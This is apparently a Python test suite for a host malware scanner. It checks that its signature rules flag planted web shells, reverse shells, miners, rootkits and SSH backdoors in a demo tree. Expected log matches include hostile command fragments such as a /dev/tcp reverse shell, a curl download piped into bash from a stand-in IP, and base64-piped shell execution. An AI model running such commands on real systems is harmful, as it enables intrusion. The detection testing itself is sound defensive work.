"""The default signature base against the demo host tree and small fixtures.

Every YARA rule, IOC, file-type signature and own Sigma rule of
signatures/signature-base has a case here that it must hit, and the clean
files of the demo tree stay silent. The scanner runs once per tree (class
set-up) with JSON log lines, all reasons and debug events.
"""
import json
import os
import random
import re
import shutil
import subprocess
import sys
import tempfile
import unittest

sys.path.insert(0, os.path.dirname(__file__))
from zorvatest import CORE, SOURCE  # noqa: E402

BASE = os.path.join(SOURCE, "signatures", "signature-base")
BUILD = os.environ.get("ZORVA_BUILD_DIR", os.path.join(SOURCE, "build"))
SELFCONTAINED = os.path.join(BUILD, "zorva-core-selfcontained")
FIXTURES = os.path.join(os.path.dirname(__file__), "testdata", "signatures")
FINDING_LEVELS = ("Notice", "Warning", "Alert")

# Demo files with planted findings: level and the evidence (YARA rule names,
# file-name IOC patterns, hash list references) the report must show.
DEMO_FILES = {
    "tmp/linpeas.sh": ("Warning", [r"(?i)/(linpeas|linenum|lse|les|linux-exploit-suggester(-2)?|unix-privesc-check)\.(sh|pl)$"]),
    "dev/shm/x.sh": ("Alert", ["ZORVA_RevShell_DevTcp_Interactive"]),
    "var/tmp/.cache-update/config.conf": ("Alert", ["ZORVA_Miner_XMRig_Style_Config", "ZORVA_Miner_Stratum_Pool_URL"]),
    "var/tmp/.cache-update/xmrig": ("Alert", ["/xmrig"]),
    "var/tmp/.cache-update/run.sh": ("Warning", ["ZORVA_Miner_Command_Line"]),
    "var/www/html/uploads/img.php": ("Alert", ["ZORVA_WebShell_PHP_Request_Exec"]),
    "var/www/html/wp-content/cache.php": ("Warning", ["ZORVA_WebShell_PHP_Obfuscated_Eval"]),
    "var/www/html/help.aspx": ("Alert", ["ZORVA_WebShell_ASPX_Process_Start"]),
    "opt/tomcat/webapps/ROOT/status.jsp": ("Alert", ["ZORVA_WebShell_JSP_Runtime_Exec"]),
    "home/alice/bin/backup.pl": ("Warning", ["ZORVA_RevShell_Perl_Socket"]),
    "home/alice/.local/bin/update.py": ("Warning", ["ZORVA_RevShell_Python_Socket"]),
    "etc/cron.daily/logrotate-helper": ("Warning", ["ZORVA_RevShell_Netcat_Exec"]),
    "usr/local/bin/perf-helper.sh": ("Alert", ["ZORVA_Rootkit_LDPreload_Installer"]),
    "usr/lib/x86_64-linux-gnu/libsystemd-helper.so": ("Warning", ["ZORVA_Rootkit_LDPreload_Hooking_Library"]),
    "opt/tools/keys.sh": ("Alert", ["ZORVA_SSH_Key_Backdoor_Script", "ZORVA_SSH_Authorized_Keys_Locked"]),
    "home/alice/Downloads/eicar.com": ("Alert", ["MD5 hash list", "SHA1 hash list", "SHA256 hash list",
                                                  "ZORVA_EICAR_Test_File"]),
    "var/log/auth.log": ("Alert", ["ZORVA_RevShell_DevTcp_Interactive"]),
    "var/log/daemon.log": ("Warning", ["ZORVA_Miner_Stratum_Pool_URL"]),
}

# Files of the demo tree that nothing may report. The hidden files of the
# temporary folders are planted, but their IOCs are anchored to the host's own
# /tmp, /var/tmp and /dev/shm and stay silent in a tree scanned elsewhere.
DEMO_CLEAN = ["tmp/.kworkerd", "dev/shm/.ld-cache", "var/tmp/.ssh-session/agent.env", "etc/passwd", "home/alice/.bashrc", "home/alice/notes.txt", "tmp/.X0-lock",
              "usr/local/bin/backup.sh", "var/www/html/contact.php", "var/www/html/index.html",
              "var/log/dpkg.log", "var/log/cron.log"]

# Log lines with planted findings: log file, a piece of the line, level, and the
# YARA rule name or keyword the report names.
DEMO_LOG_LINES = [
    ("var/log/auth.log", "COMMAND=/tmp/.kworkerd", "Alert", "ZORVA_Log_Sudo_Command_From_Temp"),
    ("var/log/auth.log", "name=systemd-sync, UID=0", "Alert", "ZORVA_Log_New_User_UID0"),
    ("var/log/auth.log", "bash -i >& /dev/tcp/", "Alert", "sh -i >& /dev/tcp/"),
    ("var/log/daemon.log", "| base64 -d | sh", "Alert", "ZORVA_Cmdline_Base64_Pipe_Shell"),
    ("var/log/daemon.log", "pty.spawn", "Alert", "ZORVA_Cmdline_Python_Pty_Spawn"),
    ("var/log/daemon.log", "stratum+tcp://", "Alert", "stratum+tcp://"),
    ("var/log/daemon.log", "audit_enabled=0", "Warning", "ZORVA_Log_Audit_Disabled"),
    ("var/log/cron.log", "chmod +x /tmp/u", "Alert", "ZORVA_Cmdline_Download_Chmod_Temp"),
]

# Sigma: log file, a piece of the line, and the rule titles that must be among the reasons.
# A line that YARA or IOC rules report too is one finding with every reason,
# scored by the sum (the levels above are those sums).
DEMO_SIGMA = [
    ("var/log/auth.log", "Accepted password for root", ["Root Login Over SSH Accepted With Password"]),
    ("var/log/auth.log", "COMMAND=/tmp/.kworkerd", ["Sudo Runs a Program From a Temporary Folder"]),
    ("var/log/auth.log", "name=systemd-sync, UID=0", ["Account With User Id 0 Created"]),
    ("var/log/auth.log", "bash -i >& /dev/tcp/", ["Suspicious Reverse Shell Command Line"]),
    ("var/log/daemon.log", "curl -s http://203.0.113.7/x.sh | bash", ["Download Piped Into a Shell"]),
    ("var/log/cron.log", "/var/tmp/.cache-update/run.sh", ["Cron Job Runs From a Temporary Folder"]),
]


def plant_eicar(path):
    subprocess.run([sys.executable, os.path.join(SOURCE, "demo", "plant_eicar.py"), path], check=True)


def run_scan(core, root, workdir, *extra):
    log = os.path.join(workdir, "scan.log")
    csv = os.path.join(workdir, "scan.csv")
    env = dict(os.environ, TERM="dumb")
    r = subprocess.run([core, "--nodoublecheck", "-a", "FileScan", "--allreasons", "--json-file", "--debug",
                        "-p", root, "-l", log, "-o", csv, *extra],
                       capture_output=True, timeout=600, env=env, cwd=workdir)
    events = []
    if os.path.exists(log):
        with open(log, encoding="utf-8") as f:
            events = [json.loads(line) for line in f if line.strip()]
    return r, events


def findings(events):
    return [e for e in events if e.get("level") in FINDING_LEVELS and e.get("module") in ("Filescan", "LogScan")]


def evidence(event):
    """Every reason, reference and matched text of a finding, as one list."""
    out = []
    for k, v in event.items():
        if re.match(r"^(reason|ref|matched|desc)_\d+$", k) or k in ("rulename", "matched_strings", "desc"):
            out.append(str(v))
    return out


# YARA files of the base that are not ours: public collections bundled by
# scripts/bundle-public-yara.sh, and the false-positive rule for the
# scanner's own reports (tests/e2e/test_own_files.py covers it).
NOT_DEMO_YARA = {"reversinglabs.yar", "bartblaze.yar", "zorva-own-reports.yar"}


def yara_rule_names(kind):
    """Rule names of the base's own YARA files: kind 'log' for log and keyword files, 'default' for the rest."""
    names = []
    ydir = os.path.join(BASE, "yara")
    for f in sorted(os.listdir(ydir)):
        low = f.lower()
        if f in NOT_DEMO_YARA or not low.endswith((".yar", ".yara")):
            continue
        is_log = "log" in low or "keyword" in low
        if (kind == "log") != is_log:
            continue
        with open(os.path.join(ydir, f)) as fh:
            names += re.findall(r"^rule\s+(\w+)", fh.read(), re.M)
    return names


def ioc_lines(name):
    with open(os.path.join(BASE, "iocs", name)) as f:
        return [l.rstrip("\n") for l in f if l.strip() and "#" not in l.split(";")[0][:1]]


class DemoHost(unittest.TestCase):
    """The demo tree scanned with the scanner that has the base beside it."""

    core = CORE

    @classmethod
    def setUpClass(cls):
        if not cls.core or not os.path.exists(cls.core):
            raise unittest.SkipTest("scanner not built: %s" % cls.core)
        cls.tmp = tempfile.mkdtemp(prefix="zorva-e2e-")
        cls.host = os.path.join(cls.tmp, "host")
        shutil.copytree(os.path.join(SOURCE, "demo", "host"), cls.host, symlinks=True)
        plant_eicar(os.path.join(cls.host, "home", "alice", "Downloads", "eicar.com"))
        cls.result, cls.events = run_scan(cls.core, cls.host, cls.tmp, "--sigma")
        cls.found = findings(cls.events)
        cls.log_scan = any(e.get("module") == "LogScan" for e in cls.events)
        cls.sigma = any(e.get("message") == "Reading Sigma rule sets ..." for e in cls.events)

    @classmethod
    def tearDownClass(cls):
        shutil.rmtree(cls.tmp, ignore_errors=True)

    def path(self, rel):
        return os.path.join(self.host, rel)

    def file_findings(self, rel):
        return [e for e in self.found if e["module"] == "Filescan" and e.get("file") == self.path(rel)]

    def line_findings(self, rel, piece):
        out = []
        for e in self.found:
            if e["module"] != "LogScan" or piece not in e.get("element", ""):
                continue
            if e.get("file", e.get("object")) != self.path(rel) and e.get("object") != self.path(rel):
                continue
            out.append(e)
        return out

    def test_run_ends_cleanly(self):
        self.assertEqual(self.result.returncode, 0, self.result.stdout[-3000:])
        errors = [e for e in self.events if e.get("level") == "Error"]
        self.assertEqual(errors, [])

    def test_planted_files_are_reported(self):
        for rel, (level, marks) in DEMO_FILES.items():
            with self.subTest(file=rel):
                got = self.file_findings(rel)
                self.assertEqual(len(got), 1, got)
                self.assertEqual(got[0]["level"], level, got[0])
                ev = " | ".join(evidence(got[0]))
                for m in marks:
                    self.assertIn(m, ev)

    def test_clean_files_are_not_reported(self):
        for rel in DEMO_CLEAN:
            with self.subTest(file=rel):
                self.assertTrue(os.path.exists(self.path(rel)))
                self.assertEqual(self.file_findings(rel), [])
                lines = [e for e in self.found if e["module"] == "LogScan"
                         and self.path(rel) in (e.get("file"), e.get("object"))
                         and "Sigma match" not in e.get("message", "")]
                if rel == "var/log/cron.log":
                    lines = [e for e in lines if "chmod +x /tmp/u" not in e.get("element", "")]
                self.assertEqual(lines, [])

    def test_only_planted_things_are_reported(self):
        planted_files = {self.path(r) for r in DEMO_FILES}
        planted_lines = [p for _, p, _, _ in DEMO_LOG_LINES] + [p for _, p, _ in DEMO_SIGMA]
        for e in self.found:
            if e["module"] == "Filescan":
                self.assertIn(e["file"], planted_files, e)
            else:
                self.assertTrue(any(p in e.get("element", "") for p in planted_lines), e)

    def test_planted_log_lines_are_reported(self):
        if not self.log_scan:
            self.skipTest("this build does not scan log files yet")
        for rel, piece, level, mark in DEMO_LOG_LINES:
            with self.subTest(line=piece):
                got = self.line_findings(rel, piece)
                self.assertEqual(len(got), 1, got)
                self.assertEqual(got[0]["level"], level, got[0])
                self.assertIn(mark, " | ".join(evidence(got[0])))

    def test_planted_log_lines_match_sigma(self):
        if not (self.log_scan and self.sigma):
            self.skipTest("this build does not run Sigma over log files yet")
        for rel, piece, titles in DEMO_SIGMA:
            with self.subTest(line=piece):
                got = self.line_findings(rel, piece)
                self.assertEqual(len(got), 1, got)
                reasons = [v for k, v in got[0].items() if k.startswith("reason_")]
                for t in titles:
                    self.assertIn(t, reasons)

    def test_every_default_yara_rule_has_a_demo_case(self):
        reported = " | ".join(" | ".join(evidence(e)) for e in self.found)
        for name in yara_rule_names("default"):
            with self.subTest(rule=name):
                self.assertIn("YARA rule %s / " % name, reported)

    def test_every_log_yara_rule_has_a_demo_case(self):
        if not self.log_scan:
            self.skipTest("this build does not scan log files yet")
        rules = {e.get("rulename") for e in self.found if e["module"] == "LogScan"}
        for name in yara_rule_names("log"):
            with self.subTest(rule=name):
                self.assertIn(name, rules)

    def test_every_own_sigma_rule_has_a_demo_case(self):
        if not (self.log_scan and self.sigma):
            self.skipTest("this build does not run Sigma over log files yet")
        titles = {e.get(k) for e in self.found for k in ("reason_1", "reason_2")}
        sdir = os.path.join(BASE, "sigma")
        for f in sorted(os.listdir(sdir)):
            if not f.startswith("zorva_lnx_"):
                continue
            with open(os.path.join(sdir, f)) as fh:
                title = re.search(r"^title:\s*(.+)$", fh.read(), re.M).group(1).strip()
            with self.subTest(rule=f):
                self.assertIn(title, titles)

    def test_every_hash_ioc_is_the_eicar_file(self):
        eicar = self.file_findings("home/alice/Downloads/eicar.com")[0]
        for line in ioc_lines("hash-iocs.txt"):
            h = line.split(";")[0]
            with self.subTest(hash=h):
                self.assertIn(h, (eicar["md5"], eicar["sha1"], eicar["sha256"]))


class DemoHostSelfContained(DemoHost):
    """The same checks with the signature base appended to the scanner."""

    core = SELFCONTAINED

    def test_reads_the_appended_archive(self):
        self.assertTrue(any(e.get("message") == "Reading assets from embedded ZIP file" for e in self.events))


class Fixtures(unittest.TestCase):
    """File-name IOCs, file-type signatures and keyword IOCs, each with its own case."""

    @classmethod
    def setUpClass(cls):
        if not CORE or not os.path.exists(CORE):
            raise unittest.SkipTest("scanner not built")
        cls.tmp = tempfile.mkdtemp(prefix="zorva-e2e-")
        cls.root = os.path.join(cls.tmp, "fixtures")
        cls.cases = []
        # Cases planted at their place on this host: (file, folders made for it), removed afterwards.
        cls.planted = []
        token = "%d%06d" % (os.getpid(), random.randrange(10 ** 6))
        with open(os.path.join(FIXTURES, "filename_cases.txt")) as f:
            for line in f:
                if line.startswith("#") or not line.strip():
                    continue
                rel, _, ioc = line.rstrip("\n").partition(";")
                if rel.startswith("/"):
                    path = rel.replace("{id}", token)
                    made = []
                    d = os.path.dirname(path)
                    while not os.path.isdir(d):
                        made.insert(0, d)
                        d = os.path.dirname(d)
                    for d in made:
                        os.mkdir(d)
                    cls.planted.append((path, made))
                else:
                    path = os.path.join(cls.root, "names", rel)
                    os.makedirs(os.path.dirname(path), exist_ok=True)
                cls.cases.append((path, ioc))
                open(path, "w").close()
        cls.magics = []
        with open(os.path.join(BASE, "misc", "file-type-signatures.txt")) as f:
            for i, line in enumerate(f):
                if line.startswith("#") or ";" not in line:
                    continue
                hexbytes, _, name = line.rstrip("\n").partition(";")
                path = os.path.join(cls.root, "magic", "sample%02d.bin" % i)
                os.makedirs(os.path.dirname(path), exist_ok=True)
                with open(path, "wb") as out:
                    out.write(bytes.fromhex(hexbytes.replace(" ", "")) + b"\nstratum+tcp://pool.example.net:3333\n")
                cls.magics.append((path, name))
        logdir = os.path.join(cls.root, "logs", "var", "log")
        os.makedirs(logdir)
        cls.keyword_log = os.path.join(logdir, "shell.log")
        shutil.copy(os.path.join(FIXTURES, "keywords.log"), cls.keyword_log)
        roots = [a for path, _ in cls.planted for a in ("-p", path)]
        cls.result, cls.events = run_scan(CORE, cls.root, cls.tmp, *roots)
        cls.found = findings(cls.events)
        cls.log_scan = any(e.get("module") == "LogScan" for e in cls.events)

    @classmethod
    def tearDownClass(cls):
        for path, made in getattr(cls, "planted", []):
            if os.path.exists(path):
                os.remove(path)
            for d in reversed(made):
                os.rmdir(d)
        shutil.rmtree(cls.tmp, ignore_errors=True)

    def reported(self, path):
        return [e for e in self.found if e["module"] == "Filescan" and e.get("file") == path]

    def test_every_filename_ioc_has_a_case(self):
        iocs = [l.split(";")[0] for l in ioc_lines("filename-iocs.txt")]
        covered = {ioc for _, ioc in self.cases}
        self.assertEqual(sorted(set(iocs) - covered), [])

    def test_filename_cases(self):
        for path, ioc in self.cases:
            with self.subTest(path=path):
                got = self.reported(path)
                if ioc == "-":
                    self.assertEqual(got, [])
                    continue
                self.assertEqual(len(got), 1, got)
                plain = re.sub(r"\\(.)", r"\1", ioc) if not re.search(r"(^|[^\\])[.+*?()|\[\]{}^$]", ioc) else ioc
                self.assertIn(plain, [got[0].get("matched_%d" % n) for n in range(1, 5)])

    def test_every_file_type_signature_types_its_file(self):
        self.assertGreaterEqual(len(self.magics), 20)
        for path, name in self.magics:
            with self.subTest(path=path, type=name):
                got = self.reported(path)
                self.assertEqual(len(got), 1, got)
                self.assertEqual(got[0]["type"], name)

    def test_every_keyword_ioc_has_a_case(self):
        if not self.log_scan:
            self.skipTest("this build does not scan log files yet")
        hits = {e.get("matched_strings") for e in self.found
                if e["module"] == "LogScan" and e.get("file", e.get("object")) == self.keyword_log
                and e["level"] == "Alert" and e.get("score") == 100}
        for kw in ioc_lines("keyword-iocs.txt"):
            with self.subTest(keyword=kw):
                self.assertIn(kw, hits)


if __name__ == "__main__":
    unittest.main()
